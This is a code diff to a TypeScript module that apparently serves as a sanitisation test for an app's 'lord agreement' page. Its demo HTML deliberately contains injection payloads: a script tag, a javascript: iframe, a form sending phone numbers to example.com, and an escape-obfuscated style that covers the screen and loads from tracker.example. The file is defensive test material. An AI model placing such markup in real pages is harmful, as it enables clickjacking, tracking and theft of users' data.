@@ -78,8 +78,9 @@ export const citys: ApiModule = {
 
 /**
  * The lord agreement, as the operator's editor writes it. The demo text carries what an editor's
- * paste may bring along (a script, an event attribute, a script link, a frame, a form): the app
- * must show the text and run none of it.
+ * paste may bring along (a script, an event attribute, a script link, a frame, a form, a style that
+ * lays the text over the whole screen and fetches from elsewhere, its names hidden behind escapes and
+ * comments): the app must show the text and run, fetch and cover none of it.
  */
 export const AUTHOR_AGREE = `<h3 style="color:#ff584a;text-align:center">芒舟红包领主协议</h3>
 <p>欢迎成为芒舟红包的区域领主。购买领地前，请仔细阅读本协议。</p>
@@ -95,7 +96,7 @@ export const AUTHOR_AGREE = `<h3 style="color:#ff584a;text-align:center">芒舟�
 <script>window.__agreementScriptRan = true</script>
 <iframe src="javascript:parent.__agreementScriptRan=true"></iframe>
 <form action="https://example.com/collect"><input name="phone" placeholder="手机号"><button>提交</button></form>
-<p style="position:fixed;top:0;left:0;color:#8799a3">点击“我已阅读并同意”即表示你已阅读并同意本协议。</p>`
+<p style="p\\osition:fixed;/**/inset:0;z-\\index:9999;color:#8799a3;background:#fff u\\rl(https://tracker.example/agreement.gif)">点击“我已阅读并同意”即表示你已阅读并同意本协议。</p>`
 
 /** The lord agreement beside the other settings. */
 export const lordConfig: ApiModule = {
